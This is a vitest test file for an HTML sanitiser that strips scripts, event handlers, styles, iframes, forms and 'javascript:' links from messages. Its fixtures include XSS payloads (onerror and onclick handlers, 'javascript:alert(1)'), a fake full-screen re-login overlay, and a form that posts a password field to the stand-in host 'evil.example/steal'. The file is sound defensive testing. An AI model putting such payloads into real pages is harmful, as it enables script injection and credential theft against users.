// @vitest-environment jsdom
// The sanitiser needs a full HTML parser; the default test DOM reparses fragments differently.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

/** The sanitised fragment, parsed back for looking into. */
async function clean(html: unknown) {
  const out = await sanitizeHtml(html)
  const box = document.createElement('div')
  // Parsing the output again lets the tests query elements and attributes rather than compare
  // markup; the box is never attached to the page.
  box.innerHTML = out
  return { out, box }
}

describe('message HTML sanitiser', () => {
  it('removes scripts and event attributes and keeps the text and its formatting', async () => {
    const { box } = await clean(
      '<p>请注意<strong>行车安全</strong></p><script>window.__ran = 1</script>' +
        '<img src="/tovrapi/sys/common/static/temp/logo.svg" onerror="window.__ran = 2" alt="标志">' +
        '<p onclick="window.__ran = 3" style="color:#c00">严禁疲劳驾驶</p>',
    )
    expect(box.querySelector('script')).toBeNull()
    // Looks at every attribute of every element, so a handler left on any tag fails the test, not
    // only the two written above.
    const withHandlers = [...box.querySelectorAll('*')].filter((el) => [...el.attributes].some((a) => a.name.startsWith('on')))
    expect(withHandlers).toEqual([])
    // The script's source has to go with its tag: if its content were kept, "window.__ran = 1"
    // would appear in this text.
    expect(box.textContent).toBe('请注意行车安全严禁疲劳驾驶')
    expect(box.querySelector('strong')?.textContent).toBe('行车安全')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/tovrapi/sys/common/static/temp/logo.svg')
    expect(box.querySelectorAll('p')[1]?.hasAttribute('style')).toBe(false)
  })

  // The first row expects false rather than undefined, so the anchor itself must survive and lose
  // only its href.
  it.each([
    ['a "javascript:" link loses its address', '<a href="javascript:alert(1)">点我</a>', (b: HTMLElement) => b.querySelector('a')?.hasAttribute('href'), false],
    ['a style sheet is dropped', '<style>body{display:none}</style><p>正文</p>', (b: HTMLElement) => b.querySelector('style') === null && b.textContent === '正文', true],
    ['an iframe is dropped', '<iframe src="https://example.com"></iframe><p>正文</p>', (b: HTMLElement) => b.querySelector('iframe'), null],
    ['a style attribute is dropped', '<div style="position:fixed;inset:0;z-index:9999">请重新登录</div>', (b: HTMLElement) => [b.querySelector('[style]'), b.textContent], [null, '请重新登录']],
    ['a link opens apart from the app', '<a href="https://example.com/n">详情</a>', (b: HTMLElement) => [b.querySelector('a')?.target, b.querySelector('a')?.rel], ['_blank', 'noopener noreferrer']],
  ])('%s', async (_name, html, probe, expected) => {
    const { box } = await clean(html)
    expect(probe(box)).toEqual(expected)
  })

  it.each(['form', 'input', 'button', 'select', 'textarea'])('a %s is dropped, so nothing typed can be posted elsewhere', async (tag) => {
    // The purifier keeps the children of a removed element by default, so dropping the form alone
    // would leave its controls; each tag has to be forbidden in its own right.
    const { box } = await clean('<form action="https://evil.example/steal" method="post"><input name="pwd"><button>提交</button><select><option>1</option></select><textarea>t</textarea></form><p>正文</p>')
    expect(box.querySelector(tag)).toBeNull()
  })

  it('event attributes go however they are written, and the text around them stays', async () => {
    // Covers an unquoted value, upper case with spaces round the equals sign, and a line break
    // before the name. "online = yes" looks like a handler but stands outside the tags, where
    // nothing is cut.
    const { out } = await clean('<p class="a" onclick=alert(1) ONMOUSEOVER = \'x()\'>online = yes</p><img src="/x.png"\nonerror="y()">')
    expect(out).toBe('<p class="a">online = yes</p><img src="/x.png">')
  })

  // These values return before the purifier is loaded: 42 is not turned into text and the object's
  // html field is not read.
  it.each([[undefined], [null], [42], [{ html: '<p>x</p>' }], ['']])('%j gives an empty fragment', async (value) => {
    expect((await clean(value)).out).toBe('')
  })

  it('plain text stays as it is', async () => {
    expect((await clean('运费已到账，请查收')).out).toBe('运费已到账，请查收')
  })
})
